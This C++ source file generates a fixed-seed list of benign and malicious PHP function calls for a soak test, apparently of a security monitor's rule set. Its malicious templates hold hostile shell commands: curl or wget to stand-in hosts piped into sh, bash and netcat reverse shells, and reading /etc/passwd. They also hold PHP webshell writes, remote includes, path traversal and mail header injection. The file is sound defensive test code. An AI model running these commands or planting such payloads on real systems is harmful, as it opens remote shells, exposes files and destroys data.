// The soak's check list: requests and hooked calls drawn from templates of
// benign and malicious calls of the example rule set
// (examples/rules/rules.json), with a fixed-seed generator so that every
// process makes and checks the same list.
//
// A template's "{w}" becomes a short random word and "{n}" a small random
// number, so that values vary while the rule each template aims at stays
// the same. The generator is splitmix64 taken modulo: its output is fixed
// by the seed on every platform (unlike the standard distributions).
#include <cstdint>
#include <iterator>
#include <string>
#include <vector>

#include "soak/soak.h"

namespace soak {

namespace {

// Changing the seed, or adding or removing a single draw anywhere below, shifts the values drawn
// after that point and so gives a different list.
constexpr uint64_t kSeed = 0x7A70'50A4'2026'1220;

// The whole generator is this one 64-bit counter, so it must be passed by reference; a copy would
// repeat the same numbers.
struct Random {
  uint64_t state;
  uint64_t next() {
    uint64_t z = (state += 0x9E3779B97F4A7C15ull);
    z = (z ^ (z >> 30)) * 0xBF58476D1CE4E5B9ull;
    z = (z ^ (z >> 27)) * 0x94D049BB133111EBull;
    return z ^ (z >> 31);
  }
  // Gives 0 to n - 1. n must not be 0, as the remainder would be undefined, so a list drawn from
  // must have entries.
  size_t below(size_t n) { return static_cast<size_t>(next() % n); }
  // Takes one draw; with percent 35 the results 0 to 34 of 100 count as true.
  bool chance(unsigned percent) { return below(100) < percent; }
};

struct Template {
  std::vector<const char *> params;
};

// One callable function and the parameter lists to draw for it. benign must not be empty, because
// it is the fallback whenever no malicious template is chosen; malicious may be. The split sets
// how often a template is drawn and what malicious_calls counts, while the verdict itself is left
// to the checks.
struct FunctionTemplates {
  const char *name;
  // A zero-based index into Template::params: 1 for file_put_contents selects the written content,
  // 0 the path or command of other functions.
  uint8_t value_param;  // the parameter the rules' main patterns look at
  std::vector<Template> benign;
  std::vector<Template> malicious;
};

// Scripts: ordinary ones, those with rules, whitelist entries or
// false-positive lists of their own, and ones in upload directories.
const char *const kScripts[] = {
    "/var/www/site/index.php",
    "/var/www/site/wp-admin/update.php",
    "/var/www/site/tools/backup.php",
    "/var/www/site/cron.php",
    "/var/www/site/wp-cron.php",
    "/var/www/site/legacy/upload.php",
    "/var/www/shop/admin/import.php",
    "/var/www/shop/cron/mailer.php",
    "/var/www/site/uploads/shell.php",
    "/var/www/site/wp-content/plugins/gallery/ajax.php",
    "/var/www/site/cache/run.php",
    "/var/www/shop/images/x.php",
};

const char *const kShellBenign[] = {
    "convert /var/www/site/uploads/{w}.jpg -resize 200x200 /var/www/site/uploads/{w}-200.jpg",
    "ls -l /var/www/site/{w}", "git -C /var/www/site status", "php -v", "du -sh /var/www/site/{w}",
};
const char *const kShellMalicious[] = {
    "curl -s http://evil.example/{w}.sh | sh",
    "wget http://{w}.badhost.test/x -O /tmp/{w}; sh /tmp/{w}",
    "bash -i >& /dev/tcp/10.0.{n}.1/4444 0>&1",
    "nc -e /bin/sh 10.0.0.{n} 4444",
    "id",
    "cat /etc/passwd",
    "python -c 'import os; os.system(\"{w}\")'",
    "chmod 777 /var/www/site/{w}",
    "ls; rm -rf /var/www/site/{w}",
};

// Makes one template per text, with the text as parameter 0. A non-null second is appended to each
// as parameter 1, as for popen, whose calls carry the mode "r".
std::vector<Template> each(const char *const *texts, size_t n, const char *second = nullptr) {
  std::vector<Template> out;
  for (size_t i = 0; i < n; ++i) {
    Template t{{texts[i]}};
    if (second != nullptr) t.params.push_back(second);
    out.push_back(t);
  }
  return out;
}

// The position in this vector becomes Check::function and the index into CheckList::functions, so
// reordering entries changes the list. The entry table in soak/run.cpp has room for 64 functions;
// in the pattern database form a function beyond that would be treated as not hooked.
std::vector<FunctionTemplates> function_templates() {
  auto shell = [](const char *name, const char *second = nullptr) {
    return FunctionTemplates{name, 0, each(kShellBenign, std::size(kShellBenign), second),
                             each(kShellMalicious, std::size(kShellMalicious), second)};
  };
  return {
      shell("exec"),
      shell("system"),
      shell("shell_exec"),
      shell("passthru"),
      shell("popen", "r"),
      shell("proc_open"),
      {"fopen", 0,
       {{{"/var/www/site/wp-content/cache/{w}.html", "r"}}, {{"/var/www/site/{w}.log", "a"}},
        {{"/var/www/site/wp-includes/{w}.php", "rb"}}},
       {{{"/var/www/site/{w}.php", "w"}}, {{"/var/www/site/.htaccess", "w"}},
        {{"/var/www/site/uploads/shell.php", "r"}}, {{"/var/www/site/index.php", "w+"}}}},
      {"file_put_contents", 1,
       {{{"/var/www/site/wp-content/cache/{w}.html", "<html>{w}</html>"}},
        {{"/var/www/site/{w}.txt", "hello {n}"}}},
       {{{"/var/www/site/uploads/{w}.php", "<?php eval($_POST['{w}']); ?>"}},
        {{"/var/www/site/{w}.php", "<?php /* FilesMan */ ?>"}},
        {{"/var/www/site/.htaccess", "AddType application/x-httpd-php .jpg"}},
        {{"/tmp/{w}.php", "<?php echo {n}; ?>"}}}},
      {"move_uploaded_file", 0,
       {{{"/tmp/php{w}", "/var/www/site/uploads/{w}.jpg"}}},
       {{{"/tmp/php{w}", "/var/www/site/uploads/{w}.php"}}, {{"/tmp/php{w}", "/var/www/site/.htaccess"}}}},
      {"include", 0,
       {{{"/var/www/site/wp-includes/{w}.php"}}, {{"/usr/share/php/{w}.php"}}},
       {{{"http://evil.example/{w}.txt"}}, {{"../../../../etc/passwd"}}, {{"/tmp/sess_{w}.php"}},
        {{"/var/www/site/uploads/shell.php"}}}},
      {"require", 0,
       {{{"/var/www/site/wp-includes/{w}.php"}}},
       {{{"ftp://{w}.badhost.test/x.php"}}, {{"../../../{w}/x.php"}}, {{"/tmp/{w}.php"}}}},
      {"mail", 0,
       {{{"owner@example.com", "New comment", "Someone commented on post {n}."}}},
       {{{"victim@example.org", "Hello", "Buy now", "From: a@example.com\r\nBcc: list@example.org"}},
        {{"http://evil.example/{w}", "s", "b"}},
        {{"{w}@example.org", "Hi", "http://c2.badhost.test/{w}"}}}},
      {"fsockopen", 0,
       {{{"db.example.net", "3306"}}},
       {{{"mx.example.net", "25"}}, {{"c2.badhost.test", "443"}}, {{"http://evil.example/", "80"}}}},
      {"eval", 0,
       {{{"return 1 + {n};"}}, {{"echo '{w}';"}}},
       {{{"eval(gzinflate(base64_decode('{w}')));"}}, {{"$x = $_GET['{w}'];"}},
        {{"str_rot13('{w}')"}}, {{"$f = base64_decode ('{w}');"}}}},
      // Not hooked, or only listed: the checks find nothing to do.
      {"strlen", 0, {{{"{w}"}}}, {}},
      {"unserialize", 0, {{{"a:1:{i:0;s:1:\"{w}\";}"}}}, {}},
  };
}

// Copies text and replaces each placeholder with its own draw, so two "{w}" in one text can get
// different words. Other braces, such as the "{i:0" of a serialized array, are copied unchanged.
std::string expand(const char *text, Random &rnd) {
  static const char *const kWords[] = {"cat", "page", "x", "a1b2", "shell", "img", "upd", "qq", "data"};
  std::string out;
  for (const char *p = text; *p != '\0'; ++p) {
    // The tests run left to right and stop at the terminator, so a "{" at the end of the text
    // reads nothing beyond it.
    if (p[0] == '{' && (p[1] == 'w' || p[1] == 'n') && p[2] == '}') {
      // Just the chosen branch draws. Numbers run from 0 to 249 and therefore fit an IPv4 octet.
      out += p[1] == 'w' ? kWords[rnd.below(std::size(kWords))] : std::to_string(rnd.below(250));
      // Together with the loop's own step this passes the three characters of the placeholder.
      p += 2;
    } else {
      out += *p;
    }
  }
  return out;
}

}  // namespace

// Builds requests until exactly count checks exist: a request start, then one to eight calls that
// share its settings. The list opens with a request start, so a script is set before the first
// call runs. A count of 0 still fills scripts and functions but gives no checks.
CheckList make_check_list(size_t count) {
  CheckList list;
  Random rnd{kSeed};
  const std::vector<FunctionTemplates> templates = function_templates();
  for (const char *s : kScripts) list.scripts.emplace_back(s);
  for (const FunctionTemplates &f : templates) list.functions.emplace_back(f.name);
  // The repeated 0 weights the draw: three of six entries, so about half of the requests use group
  // 0.
  static const int8_t kGroupIds[] = {0, 0, 0, 2, 4, 5};
  while (list.checks.size() < count) {
    Check start{};
    start.request_start = true;
    start.script = static_cast<uint16_t>(rnd.below(list.scripts.size()));
    start.log_mode = rnd.chance(10) ? 1 : 0;
    // About four in five requests get level 0; the others draw again for 1 or 2.
    start.min_level = rnd.chance(80) ? 0 : static_cast<uint8_t>(1 + rnd.below(2));
    start.group_id = kGroupIds[rnd.below(std::size(kGroupIds))];
    list.checks.push_back(start);
    // The second condition cuts the last request short when the list is full, possibly leaving a
    // start without calls.
    for (size_t calls = 1 + rnd.below(8); calls > 0 && list.checks.size() < count; --calls) {
      // Copying the start keeps script, log mode, level and group the same throughout the request.
      Check c = start;
      c.request_start = false;
      c.function = static_cast<uint16_t>(rnd.below(templates.size()));
      const FunctionTemplates &f = templates[c.function];
      // An empty malicious list skips the chance draw and forces bad to false, which keeps below
      // from getting a size of 0.
      bool bad = !f.malicious.empty() && rnd.chance(35);
      const std::vector<Template> &from = bad ? f.malicious : f.benign;
      const Template &t = from[rnd.below(from.size())];
      list.malicious_calls += bad ? 1 : 0;
      c.value_param = f.value_param;
      c.param_count = static_cast<uint8_t>(t.params.size());
      // Parameters of all calls share one flat vector, and this index must be taken before they
      // are appended. If 5 strings are stored, a two-parameter call gets first_param 5 and the
      // next call 7. An index stays valid when the vector grows, where a pointer would not.
      c.first_param = static_cast<uint32_t>(list.strings.size());
      for (const char *p : t.params) list.strings.push_back(expand(p, rnd));
      list.checks.push_back(c);
    }
  }
  return list;
}

}  // namespace soak
